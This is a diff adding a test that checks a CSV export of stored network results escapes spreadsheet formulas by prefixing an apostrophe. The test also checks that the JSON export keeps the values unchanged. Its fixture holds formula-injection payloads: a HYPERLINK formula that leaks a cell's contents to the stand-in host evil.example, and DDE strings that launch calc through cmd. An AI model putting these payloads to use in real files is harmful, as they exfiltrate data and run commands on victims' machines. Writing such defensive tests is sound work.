@@ -198,6 +198,33 @@ describe('export of stored results', () => {
     }
   });
 
+  it('writes the texts the network sent so that a spreadsheet runs none of them as a formula', async () => {
+    const hostile = {
+      networkName: '=HYPERLINK("http://evil.example/?"&A1,"点击")',
+      isp: "+cmd|' /C calc'!A0",
+      node: "@SUM(1+1)*cmd|' /C calc'!A0",
+      latitude: '-33.87',
+      longitude: '\t=1+1',
+      externalIp: '\r-1+1',
+    };
+    await seed([row(1, hostile)]);
+    const { path } = await prepare('csv');
+    const res = await request(path);
+    const [header, line] = parseCsv(res.body.slice(1));
+    const got = Object.fromEntries(header!.map((k, j) => [k, line![j]]));
+    expect(got).toMatchObject({
+      networkName: `'${hostile.networkName}`,
+      isp: `'${hostile.isp}`,
+      node: `'${hostile.node}`,
+      latitude: '-33.87',
+      longitude: `'${hostile.longitude}`,
+      externalIp: `'${hostile.externalIp}`,
+    });
+    // The JSON export keeps every text as it was stored.
+    const json = JSON.parse((await request((await prepare('json')).path)).body) as Row[];
+    expect(json[0]).toMatchObject(hostile);
+  });
+
   it.each([
     ['a comma', 'a,b', '"a,b"'],
     ['a quote', 'say "hi"', '"say ""hi"""'],
